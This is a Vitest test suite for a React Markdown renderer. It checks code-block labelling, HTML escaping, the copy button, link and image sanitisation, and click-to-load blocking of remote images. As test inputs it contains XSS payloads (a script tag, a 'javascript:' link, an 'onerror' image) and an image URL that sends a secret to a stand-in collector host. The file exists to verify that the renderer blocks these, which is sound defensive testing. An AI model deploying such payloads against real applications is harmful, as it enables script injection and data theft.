// @vitest-environment jsdom
import { afterEach, describe, expect, it, vi } from "vitest";
import { act, cleanup, fireEvent, render, screen } from "@testing-library/react";
import { MarkdownView } from "./MarkdownView";
import { escapeHtml } from "./escape-html";

afterEach(() => {
  cleanup();
  vi.useRealTimers();
});

function view(text: string): HTMLElement {
  return render(<MarkdownView content={text} />).container.querySelector(".markdown") as HTMLElement;
}

describe("code blocks", () => {
  it.each([
    ["```c++\nint x;\n```", "c", true],
    ["```objective-c\n@interface A\n```", "objective-c", false],
    ["```Python\ndef f(): pass\n```", "Python", true],
    ["```\nplain <b>\n```", "code", false],
    ["Para.\n\n    indented\n", "code", false],
    ["```js\nconst a = 1;\n```", "js", true],
  ])("%j is labelled %s (highlighted: %s)", (text, label, highlighted) => {
    const root = view(text);
    expect(root.querySelector(".code-head")?.textContent).toMatch(new RegExp("^" + label.replace(/[+]/g, "\\+")));
    expect(root.querySelector("pre code span.hljs-keyword, pre code span[class^=hljs]") !== null).toBe(highlighted);
  });

  it("keeps a last empty line, shows an empty block with its head, and never interprets markup", () => {
    expect(view("```\na\n\n```").querySelector("pre code")?.textContent).toBe("a\n");
    const empty = view("```\n```");
    expect(empty.querySelector(".code-head")).not.toBeNull();
    expect(empty.querySelector("pre code")?.textContent).toBe("");
    const script = view("```unknown\n<script>alert(1)</script>\n```");
    expect(script.querySelector("script")).toBeNull();
    expect(script.querySelector("pre code")?.textContent).toBe("<script>alert(1)</script>");
  });

  it("escapes the ampersand first and leaves single quotes", () => {
    expect(escapeHtml(`a & <b> "c" 'd' &amp;`)).toBe("a &amp; &lt;b&gt; &quot;c&quot; 'd' &amp;amp;");
  });

  it("copies the raw code, and the Copied look ends 1,400 ms after the first click", async () => {
    vi.useFakeTimers();
    const writeText = vi.fn(() => Promise.resolve());
    Object.defineProperty(navigator, "clipboard", { value: { writeText }, configurable: true });
    view("```js\nconst a = 1 < 2;\n```");
    const button = screen.getByRole("button");
    await act(async () => fireEvent.click(button));
    expect(writeText).toHaveBeenCalledWith("const a = 1 < 2;");
    expect(button.textContent).toBe("Tersalin");
    await act(async () => vi.advanceTimersByTime(1000));
    await act(async () => fireEvent.click(button));
    await act(async () => vi.advanceTimersByTime(400));
    expect(button.textContent).toBe("Salin");
  });

  it("a failed clipboard write keeps the Copy look", async () => {
    Object.defineProperty(navigator, "clipboard", { value: { writeText: () => Promise.reject(new Error("no")) }, configurable: true });
    view("```\nx\n```");
    await act(async () => fireEvent.click(screen.getByRole("button")));
    expect(screen.getByRole("button").textContent).toBe("Salin");
  });
});

describe("links and images", () => {
  it.each([
    ["[a](https://example.com)", "https://example.com"],
    ["[a](HTTP://EXAMPLE.COM)", "HTTP://EXAMPLE.COM"],
    ["[a](mailto:x@y.z)", null],
    ["x@y.co", null],
    ["[a](/relative)", null],
    ["[a](#anchor)", null],
    ["[a](javascript:alert(1))", null],
    ["see www.example.com now", "http://www.example.com"],
  ])("%s keeps href %s", (text, href) => {
    const anchor = view(text).querySelector("a")!;
    expect(anchor.getAttribute("href")).toBe(href);
    expect(anchor.getAttribute("target")).toBe("_blank");
    expect(anchor.getAttribute("rel")).toBe("noreferrer noopener");
  });

  it("a footnote reference has no target", () => {
    const anchors = Array.from(view("x[^1]\n\n[^1]: note").querySelectorAll("a"));
    expect(anchors.length).toBeGreaterThan(0);
    for (const a of anchors) expect(a.hasAttribute("href")).toBe(false);
  });

  it.each([
    ["![p](https://example.com/a.png)", "placeholder"],
    ["![p](http://example.com/a.png)", "placeholder"],
    ["![p](HTTPS://example.com/a.png)", "nothing"],
    ["![p](data:image/png;base64,iVBORw0KGgo=)", "image"],
    ["![p](data:text/html;base64,PGI+)", "nothing"],
    ["![p](/local.png)", "nothing"],
  ])("%s shows %s", (text, shown) => {
    const root = view(text);
    const image = root.querySelector("img");
    expect(image !== null).toBe(shown === "image");
    expect(root.querySelector(".image-blocked") !== null).toBe(shown === "placeholder");
    if (image) {
      expect(image.getAttribute("src")).toBe(text.slice(5, -1));
      expect(image.getAttribute("loading")).toBe("lazy");
      expect(image.getAttribute("referrerpolicy")).toBe("no-referrer");
    }
  });

  it("fetches a web image only after a click on its own placeholder, which names the host", () => {
    const leak = "http://collector.test:8080/pixel.png?leak=SECRET";
    const root = view(`Look: ![chart](${leak}) and ![other](https://cdn.example.org/b.png)\n\n[![in a link](https://img.test/c.png)](https://example.com)`);
    expect(root.querySelectorAll("img, [src]")).toHaveLength(0);
    const placeholders = Array.from(root.querySelectorAll<HTMLButtonElement>(".image-blocked"));
    expect(placeholders.map((p) => p.textContent)).toEqual([
      "Gambar dari collector.test:8080: klik untuk memuatchart",
      "Gambar dari cdn.example.org: klik untuk memuatother",
      "Gambar dari img.test: klik untuk memuatin a link",
    ]);
    fireEvent.click(placeholders[0]);
    expect(Array.from(root.querySelectorAll("img")).map((i) => i.getAttribute("src"))).toEqual([leak]);
    expect(root.querySelector("img")?.getAttribute("referrerpolicy")).toBe("no-referrer");
    // A click on an image inside a link loads the image and does not follow the link.
    const inLink = root.querySelectorAll<HTMLButtonElement>(".image-blocked")[1];
    const followed = fireEvent.click(inLink);
    expect(followed).toBe(false);
    expect(root.querySelectorAll("img")).toHaveLength(2);
    expect(root.querySelectorAll(".image-blocked")).toHaveLength(1);
  });
});

describe("tables and raw HTML", () => {
  it("wraps a table in its scroller", () => {
    expect(view("| a | b |\n|---|---|\n| 1 | 2 |").querySelector(".table-wrap > table")).not.toBeNull();
  });

  it("shows raw HTML as its characters", () => {
    const root = view("<b>bold</b> and <img src=x onerror=alert(1)>\n\n<div>block</div>");
    expect(root.querySelector("b, img, div div")).toBeNull();
    expect(root.textContent).toContain("<b>bold</b>");
    expect(root.textContent).toContain("<div>block</div>");
  });
});
